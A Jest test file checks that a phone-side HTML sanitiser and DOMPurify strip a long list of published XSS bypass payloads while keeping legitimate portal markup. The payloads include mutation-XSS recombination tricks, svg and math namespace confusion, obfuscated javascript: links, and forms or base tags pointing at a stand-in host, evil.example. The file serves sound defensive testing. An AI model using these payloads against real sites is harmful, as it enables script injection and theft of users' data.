/**
 * @jest-environment jsdom
 */
import createDOMPurify from 'dompurify';

import { ALLOWED_ATTRIBUTES, ALLOWED_TAGS, hasMarkup } from '../allow_list';
import { purifierFor } from '../purify_html';
import { isSafeImageSource, isSafeLink } from '../safe_urls';
import { sanitizeHtml } from '../sanitize_html';

/*
 * Both sanitisers, the phone's over our parsed tree and the browser's DOMPurify, against
 * published bypass cases. Each output is read back by a browser's HTML parser with scripting
 * off, as the web views read it, and everything in that tree must be on the allow list.
 */

const paths: [string, (html: string) => string, { deep: boolean }][] = [
  ['phone (parsed tree)', sanitizeHtml, { deep: true }],
  ['browser (tree, then DOMPurify)', purifierFor(createDOMPurify, window), { deep: true }],
  // The list given to DOMPurify holds on its own; only this test DOM overflows on deep trees.
  ['DOMPurify alone', purifierFor(createDOMPurify, window, (html) => html), { deep: false }],
];

/**
 * An svg or math element can share its local name with an allowed one, such as a or style, so the
 * name alone does not settle whether an element may stay.
 */
const HTML = 'http://www.w3.org/1999/xhtml';
const tags = new Set(ALLOWED_TAGS);
/**
 * The relation is not on the list of kept attributes, because the sanitisers set it themselves on
 * each kept link. It is added here so that their own output is not reported.
 */
const attributes = new Set([...ALLOWED_ATTRIBUTES, 'rel']);

/** The page as a web view builds it from the text. */
function asParsed(html: string): HTMLElement {
  // A document made this way belongs to no window, so scripting is off in it: the content of a
  // noscript is parsed as elements, and event attributes do not run while the output is being
  // examined.
  const page = document.implementation.createHTMLDocument('');
  // Parsed as the content of a body, with the browser's repairs applied, such as the tbody it puts
  // around bare table rows. Those repairs are the point: markup that looks harmless as text may
  // turn into something else here.
  page.body.innerHTML = html;
  return page.body;
}

/** Everything in the parsed output that is not on the allow list. */
function unsafeParts(html: string): string[] {
  // Collects descriptions instead of stopping at the first find, so a failing case prints
  // everything that got through.
  const found: string[] = [];
  // The walk does not enter a template's separate content, but the template element itself is not
  // on the allow list and is reported.
  for (const element of Array.from(asParsed(html).querySelectorAll('*'))) {
    const name = element.localName;
    if (element.namespaceURI !== HTML || !tags.has(name)) found.push(`<${name}>`);
    for (const { name: attr, value } of Array.from(element.attributes)) {
      if (!attributes.has(attr)) found.push(`${name}[${attr}]`);
      // Being on the attribute list is not enough for an address. As in keptAttribute, href
      // belongs on a link and src on an image, and the value must pass the matching check from
      // safe_urls; an href on a table cell is reported even when its address is fine.
      if (attr === 'href' && (name !== 'a' || !isSafeLink(value))) found.push(`href=${value}`);
      if (attr === 'src' && (name !== 'img' || !isSafeImageSource(value)))
        found.push(`src=${value}`);
    }
    // A style sheet is raw text, so tags inside it never become elements and the walk above would
    // miss them. The text is searched for a "less than" sign followed by a slash, a word character
    // or an exclamation mark; a child selector such as "td > b" passes.
    if (name === 'style' && hasMarkup(element.textContent ?? '')) found.push('markup in <style>');
  }
  return found;
}

/**
 * Each case pairs a name with its markup. The recombination cases rest on two parsers disagreeing:
 * read as markup, the end tag inside the title attribute is just text; read as raw text, that same
 * end tag closes the element, and the image after it becomes live. The rebuilt style end tag is
 * different: cutting the complete inner tag out of the text joins the pieces on either side into a
 * new end tag. Add new cases here, and each sanitiser path runs them.
 */
const ATTACKS: [string, string][] = [
  ['an event attribute', '<img src=x onerror=alert(1)><b onclick="alert(1)">b</b>'],
  ['a script', '<p>Hi</p><script>alert(1)</script><SCRIPT src="//x.test/x.js"></SCRIPT>'],
  [
    'noembed recombination',
    '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
  ],
  [
    'noframes recombination',
    '<noframes><img title="</noframes><img src=x onerror=alert(1)>"></noframes>',
  ],
  [
    'noscript recombination',
    '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  ],
  [
    'noscript and style',
    '<noscript><style></noscript><img src=x onerror="alert(1)"></style></noscript>',
  ],
  ['a split style end tag', '<style></sty</stylele><img src=x onerror=alert(1)></style>'],
  ['a style end tag rebuilt on removal', '<style>a{}</sty</style>le><img src=x onerror=alert(1)>'],
  ['markup in a style sheet', '<style><img src=x onerror=alert(1)></style>'],
  ['title recombination', '<title><img title="</title><img src=x onerror=alert(1)>"></title>'],
  [
    'textarea recombination',
    '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
  ],
  ['xmp recombination', '<xmp><img title="</xmp><img src=x onerror=alert(1)>"></xmp>'],
  ['iframe recombination', '<iframe><img title="</iframe><img src=x onerror=alert(1)>"></iframe>'],
  ['plaintext', '<plaintext><img src=x onerror=alert(1)>'],
  [
    'an attribute that holds markup',
    '<a title="<img src=x onerror=alert(1)>">x</a><p id="</title><img src=x onerror=alert(1)>">p</p>',
  ],
  [
    'a comment that closes early',
    '<!--><img src=x onerror=alert(1)>--><!-- <img src=x onerror=alert(1)> -->',
  ],
  ['svg namespace confusion', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  [
    'math and textarea',
    '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">',
  ],
  [
    'nested forms and math',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  ['svg foreignObject', '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>'],
  ['svg style', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
  ['svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  ['math link', '<math href="javascript:alert(1)">x</math>'],
  [
    'template content',
    '<template><img src=x onerror=alert(1)></template><select><template><img src=x onerror=alert(1)></template></select>',
  ],
  ['image turned img', '<image src=x onerror=alert(1)>'],
  ['javascript: link', '<a href="javascript:alert(1)">a</a><a href="JaVaScRiPt:alert(1)">b</a>'],
  [
    'javascript: written as references',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">a</a><a href="&#x6A;avascript&colon;alert(1)">b</a><a href="&#106avascript:alert(1)">c</a>',
  ],
  [
    'javascript: with blanks and controls',
    '<a href=" javascript:alert(1)">a</a><a href="jav&#x09;ascript:alert(1)">b</a><a href="java\nscript:alert(1)">c</a><a href="\u0001javascript:alert(1)">d</a><a href="&#0;javascript:alert(1)">e</a>',
  ],
  [
    'vbscript: and data: links',
    '<a href="vbscript:msgbox(1)">a</a><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">b</a>',
  ],
  [
    'other schemes',
    '<a href="intent://scan#Intent;end">a</a><a href="file:///etc/hosts">b</a><a href="upi://pay?pa=x">c</a>',
  ],
  [
    'image sources',
    '<img src="javascript:alert(1)"><img src="data:text/html,<script>alert(1)</script>"><img src="data:image/svg+xml,<svg onload=alert(1)>"><img srcset="javascript:alert(1) 1x">',
  ],
  [
    'formaction',
    '<button formaction="javascript:alert(1)">x</button><input type=image formaction="javascript:alert(1)">',
  ],
  [
    'a form posting away',
    '<form action="https://evil.example/" method=post><input name=a value=1><button>Send</button></form>',
  ],
  ['isindex', '<isindex action="javascript:alert(1)" type=image>'],
  [
    'meta refresh to a dialler',
    '<table><tr><td><meta http-equiv="refresh" content="0;url=tel:+919999999999">x</td></tr></table>',
  ],
  ['meta refresh to script', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ['base address', '<base href="https://evil.example/"><a href="/fees">fees</a>'],
  [
    'embedded documents',
    '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)"><iframe src="javascript:alert(1)"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe><frameset><frame src="x"></frameset>',
  ],
  [
    'style sheets and imports',
    '<link rel=stylesheet href="https://evil.example/x.css"><link rel=import href="https://evil.example/x.html">',
  ],
  [
    'a link that takes the top window',
    '<a href="https://x.test/" target="_top" ping="https://evil.example/">x</a>',
  ],
  [
    'toggle and media events',
    '<details open ontoggle=alert(1)>x</details><video><source onerror=alert(1)></video><audio src=x onerror=alert(1)></audio>',
  ],
  ['a half-written tag', '<img src="x` `<img src=x onerror=alert(1)>"` `>'],
];

// Runs the whole set once for each path. The first value of a row fills the name, and deep says
// whether that path takes the nesting tests.
describe.each(paths)('%s sanitiser', (_path, sanitize, { deep }) => {
  it.each(ATTACKS)('leaves nothing live from %s', (_case, attack) => {
    const out = sanitize(attack);
    // An empty list is the only pass. The exact output is left open here, since the paths may
    // differ in how much harmless content they keep.
    expect(unsafeParts(out)).toEqual([]);
    // And once more: what it gives is stable under its own reading.
    expect(unsafeParts(sanitize(out))).toEqual([]);
  });

  // Guards the other side, that sanitising does not strip what portal pages need. Each row holds a
  // name, the input and the markup expected. Both results go through asParsed, so a missing tbody
  // does not matter, but attribute order survives parsing: the relation has to come after the
  // href.
  it.each([
    [
      'a styled table',
      '<table border="1" style="border-collapse:collapse;width:100%"><tr><th>Grade</th><td>9:00 am</td></tr></table>',
      '<table border="1" style="border-collapse:collapse;width:100%"><tbody><tr><th>Grade</th><td>9:00 am</td></tr></tbody></table>',
    ],
    [
      'links of the launchable schemes and relative ones, with a safe relation',
      '<a href="https://x.test/a?b=1&amp;c=2">w</a><a href="mailto:o@x.test">m</a><a href="tel:+918041234567">t</a><a href="/notice">r</a>',
      '<a href="https://x.test/a?b=1&amp;c=2" rel="noopener noreferrer">w</a><a href="mailto:o@x.test" rel="noopener noreferrer">m</a><a href="tel:+918041234567" rel="noopener noreferrer">t</a><a href="/notice" rel="noopener noreferrer">r</a>',
    ],
    [
      'pictures from the portal and inline ones',
      '<img src="https://portal.test/a.png" alt="Map" width="320"><img src="data:image/png;base64,iVBO">',
      '<img src="https://portal.test/a.png" alt="Map" width="320"><img src="data:image/png;base64,iVBO">',
    ],
    [
      'a style sheet',
      '<style>td > b { color: red }</style><p class="x">A &amp; B &lt;C&gt;</p>',
      '<style>td > b { color: red }</style><p class="x">A &amp; B &lt;C&gt;</p>',
    ],
    [
      'lists, headings and emphasis; the content of a form, not the form',
      '<h3>Fair</h3><ul><li><b>Teams</b> of <i>two</i></li></ul><form action="https://x.test/">Sign <u>here</u></form>',
      '<h3>Fair</h3><ul><li><b>Teams</b> of <i>two</i></li></ul>Sign <u>here</u>',
    ],
  ])('keeps %s', (_case, html, shown) => {
    // Compared as a browser reads them, so the two serialisers' spellings do not matter.
    expect(asParsed(sanitize(html)).innerHTML).toBe(asParsed(shown).innerHTML);
  });

  // The skipping variant still lists these cases in the report for the path that does not take
  // them.
  (deep ? it.each : it.skip.each)([
    ['1,500 nested <div>', `${'<div>'.repeat(1500)}deep${'</div>'.repeat(1500)}`],
    ['3,000 nested <b>', `${'<b>'.repeat(3000)}deep${'</b>'.repeat(3000)}`],
  ])('survives %s with its text', (_case, html) => {
    // HtmlTreeBuilder keeps 64 levels by default. Of 1,500 nested div elements the first 64 stay
    // and the other 1,436 are flattened, so the text lands in the 64th. Comparing the whole text
    // shows that it is neither lost nor repeated.
    expect(asParsed(sanitize(html)).textContent).toBe('deep');
  });
});
